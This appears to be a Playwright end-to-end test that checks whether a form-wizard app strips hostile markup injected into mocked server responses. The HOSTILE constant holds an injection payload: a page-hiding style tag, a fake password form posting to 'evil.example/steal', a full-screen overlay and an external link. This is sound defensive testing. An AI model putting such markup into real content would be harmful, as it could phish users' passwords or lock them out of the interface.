import { expect, type Page, type Route, test } from '@playwright/test';
import { Ovik, watchScreens } from '../e2e/support/ovik.ts';
import { serverDb } from '../e2e/support/server-db.ts';
import { signInAsDemo } from '../e2e/support/sign-in.ts';
import type { QueueStatus } from '../src/wizard/contract.ts';
import { Schedule } from './schedule.ts';
import { tally } from './tally.ts';

// A build whose texts carry markup that goes beyond formatting: a style element that hides the
// page, a form that sends a password away, a full-screen fixed box over every touch, an external
// link. Walked through every screen that shows the build's markup, and My Records after a reload
// with the entry still holding the register's name: only formatting survives, and "Add New" stays
// reachable.

const HOSTILE =
  '<style>body { display: none !important }</style>' +
  '<form action="https://evil.example/steal"><input type="password" name="p"><button>Sign in</button></form>' +
  '<div style="position: fixed; inset: 0; z-index: 2147483647; background: rgba(255, 0, 0, 0.5)">Overlay</div>' +
  '<a href="https://evil.example/">more</a>';

const TEXTS = new Set([
  'Site inspection',
  'Which site are you inspecting?',
  'North depot',
  'What is the weather like?',
  'Is everything in order?',
  'Anything else to add?',
  'Next visit',
  'All details are correct',
]);

function hostile(value: unknown): unknown {
  if (typeof value === 'string') return TEXTS.has(value) ? `${value} ${HOSTILE}` : value;
  if (Array.isArray(value)) return value.map(hostile);
  if (value !== null && typeof value === 'object')
    return Object.fromEntries(Object.entries(value).map(([key, member]) => [key, hostile(member)]));
  return value;
}

async function withHostileMarkup(route: Route, schedule: Schedule): Promise<void> {
  const answer = (await (await route.fetch()).json()) as { d: unknown };
  const d = typeof answer.d === 'string' ? JSON.stringify(hostile(JSON.parse(answer.d))) : hostile(answer.d);
  schedule.fault('markup beyond formatting in the build');
  await route.fulfill({ json: { ...answer, d } });
}

// What survives of the markup on the page: nothing but formatting.
async function expectFormattingOnly(page: Page): Promise<void> {
  await expect(page.locator('.wizard-dialog.active, .dialog.active').first()).toBeVisible();
  const found = await page.evaluate(() => {
    const evil = (el: Element, name: string) => (el.getAttribute(name) ?? '').includes('evil.example');
    return {
      hidden: getComputedStyle(document.body).display === 'none',
      styles: document.body.querySelectorAll('style').length,
      forms: [...document.querySelectorAll('form')].filter((form) => evil(form, 'action')).length,
      buttons: [...document.querySelectorAll('button')].filter((button) => button.textContent === 'Sign in')
        .length,
      passwords: document.querySelectorAll('.wizard-dialog input[type="password"]').length,
      links: [...document.querySelectorAll('a')]
        .filter(
          (link) =>
            evil(link, 'href') &&
            (link.getAttribute('target') !== '_blank' || !/noopener/.test(link.getAttribute('rel') ?? '')),
        )
        .map((link) => link.outerHTML),
      boxes: [...document.querySelectorAll('body *')].filter(
        (el) =>
          el.textContent === 'Overlay' &&
          ['fixed', 'absolute', 'sticky'].includes(getComputedStyle(el).position),
      ).length,
    };
  });
  expect(found).toEqual({
    hidden: false,
    styles: 0,
    forms: 0,
    buttons: 0,
    passwords: 0,
    links: [],
    boxes: 0,
  });
}

test('15: a build whose markup goes beyond formatting, through every screen that shows it', async ({
  page,
  context,
}) => {
  await watchScreens(context);
  const schedule = new Schedule('15 build markup');
  const app = new Ovik(page);
  await page.route('**/GetLatestBuild', (route) => withHostileMarkup(route, schedule));
  await page.route('**/GetListItems', (route) => withHostileMarkup(route, schedule));
  await page.route('**/GetRegisters', (route) => withHostileMarkup(route, schedule));
  const deviceId = await signInAsDemo(page);
  await app.atHome();
  await expectFormattingOnly(page);

  await page.route('**/SubmitRecord', (route) => {
    schedule.fault('record refused');
    return route.fulfill({ status: 500, json: { Message: 'Refused for now' } });
  });
  await app.homeButton('Add New').click();
  const registers = app.screen('enterSubmodule');
  await expect(registers).toBeVisible();
  await expectFormattingOnly(page);
  // A friendly name is the text it reads.
  const register = registers.locator('label.tile .text', { hasText: /^Site inspection/ });
  await expect(register).toHaveText('Site inspection Overlaymore');
  await register.click();
  await expect(app.screen('INS_site')).toContainText('Which site are you inspecting?');
  await expectFormattingOnly(page);
  await app
    .active()
    .locator('label.tile .text', { hasText: /^North depot/ })
    .click();
  await expect(app.screen('INS_weather')).toContainText('What is the weather like?');
  await expectFormattingOnly(page);
  await app.tile('Sunny').click();
  await expect(app.screen('INS_ok')).toContainText('Is everything in order?');
  await app.tile('Yes').click();
  await expect(app.screen('INS_notes')).toContainText('Next visit');
  await expectFormattingOnly(page);
  await app.active().getByLabel('Notes', { exact: true }).fill('Hostile build');
  await app.next().click();
  await expect(app.screen('confirmation')).toContainText('All details are correct');
  await expectFormattingOnly(page);
  await app.submit();
  await expect.poll(async () => (await app.queue())[0]?.status).toBe('failed');
  const [entry] = await app.queue();

  // My Records shows the entry's register name; "Add New" is the thing under a tap on it.
  const expectHome = async (status: QueueStatus) => {
    await app.atHome();
    await app.expectRow(0, 'Site inspection', status);
    await expectFormattingOnly(page);
    await app.homeButton('Add New').click({ trial: true });
  };
  await expectHome('failed');
  await app.row(0).click();
  await expect(app.dialog('peekQueue')).toContainText('Which site are you inspecting?');
  await expectFormattingOnly(page);
  await app.dialogButton('peekQueue', 'Ok').click();
  // The start sends the entry again, and it is refused again.
  await page.reload();
  await expectHome('failed');
  // The server's build without the markup; the entry keeps the name it was made with.
  await page.unroute('**/GetLatestBuild');
  await page.unroute('**/GetListItems');
  await page.unroute('**/GetRegisters');
  await page.unroute('**/SubmitRecord');
  // The start sends the entry by itself, and now it goes.
  await page.reload();
  await expect.poll(() => serverDb().records(entry!.guid).length).toBe(1);
  await expect.poll(async () => (await app.queue())[0]?.status).toBe('saved');
  await expectHome('saved');
  const result = tally(schedule.name, schedule.seed, schedule.injected, deviceId, [entry!.guid]);
  expect({ D: result.D, L: result.L }).toEqual({ D: 0, L: 0 });
  expect(app.errors).toEqual([]);
});
